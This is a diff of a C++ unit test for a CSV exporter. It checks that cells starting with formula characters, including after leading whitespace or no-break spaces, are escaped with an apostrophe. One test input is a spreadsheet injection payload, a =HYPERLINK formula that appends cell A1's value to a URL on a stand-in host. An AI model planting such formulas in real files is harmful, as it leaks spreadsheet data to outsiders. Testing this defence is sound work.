@@ -36,8 +36,26 @@ TEST(Csv, EachRowHoldsTheRankAndTheSixStoredFields) {
         {"@SUMME(1+1);1;2;3;4;5", "7;'@SUMME(1+1);1;2;3;4;5\r\n"},
         {"+49 170;1;2;3;4;5", "7;'+49 170;1;2;3;4;5\r\n"},
         {"-Tim;-3;1;-20;-1,5;5", "7;'-Tim;-3;1;-20;-1,5;5\r\n"},
-        {"\tTab;1;-x;3;=4;-", "7;'\tTab;1;'-x;3;'=4;'-\r\n"},
+        {"Tab;1;-x;3;=4;-", "7;Tab;1;'-x;3;'=4;'-\r\n"},
         {"=\"A\";1;2;3;4;5", "7;\"'=\"\"A\"\"\";1;2;3;4;5\r\n"},
+        // Some spreadsheets strip leading white space before they look for a formula: a
+        // space, a no-break space, a tab or a line feed (the file's lines end at CR).
+        {" =HYPERLINK(\"http://x.example/?n=\"&A1);1;2;3;4;5",
+         "7;\"' =HYPERLINK(\"\"http://x.example/?n=\"\"&A1)\";1;2;3;4;5\r\n"},
+        {"\xC2\xA0=1+1;1;2;3;4;5", "7;'\xC2\xA0=1+1;1;2;3;4;5\r\n"},
+        {"\n=1+1;1;2;3;4;5", "7;\"'\n=1+1\";1;2;3;4;5\r\n"},
+        {"\t+49 170;1;2;3;4;5", "7;'\t+49 170;1;2;3;4;5\r\n"},
+        {" \xC2\xA0\t\n @A1;1;2;3;4;5", "7;\"' \xC2\xA0\t\n @A1\";1;2;3;4;5\r\n"},
+        {"Ann;1;2;3;4; -1", "7;Ann;1;2;3;4;' -1\r\n"},
+        {"Ann;1;2;3;4;\n=1", "7;Ann;1;2;3;4;\"'\n=1\"\r\n"},
+        {"Ann; 1;x ;\t+3; -1,5 ;\xC2\xA0-2", "7;Ann; 1;x ;'\t+3; -1,5 ;'\xC2\xA0-2\r\n"},
+        // White space before other text, a formula sign further in, and a lone first byte
+        // of a no-break space stay as they are.
+        {"\tTab;1;2;3;4;\t14.12.2024", "7;\tTab;1;2;3;4;\t14.12.2024\r\n"},
+        {"\xC2\xA0Lena-Marie;1;2;3;4;5", "7;\xC2\xA0Lena-Marie;1;2;3;4;5\r\n"},
+        {"a=b;1;2;3;4;14.12.2024 -1", "7;a=b;1;2;3;4;14.12.2024 -1\r\n"},
+        {"\xC2=1;1;2;3;4;\xA0=1", "7;\xC2=1;1;2;3;4;\xA0=1\r\n"},
+        {"   ;1;2;3;4;\xC2\xA0", "7;   ;1;2;3;4;\xC2\xA0\r\n"},
     };
     for (const TFall& Fall : Faelle) {
         SCOPED_TRACE(Fall.Zeile);
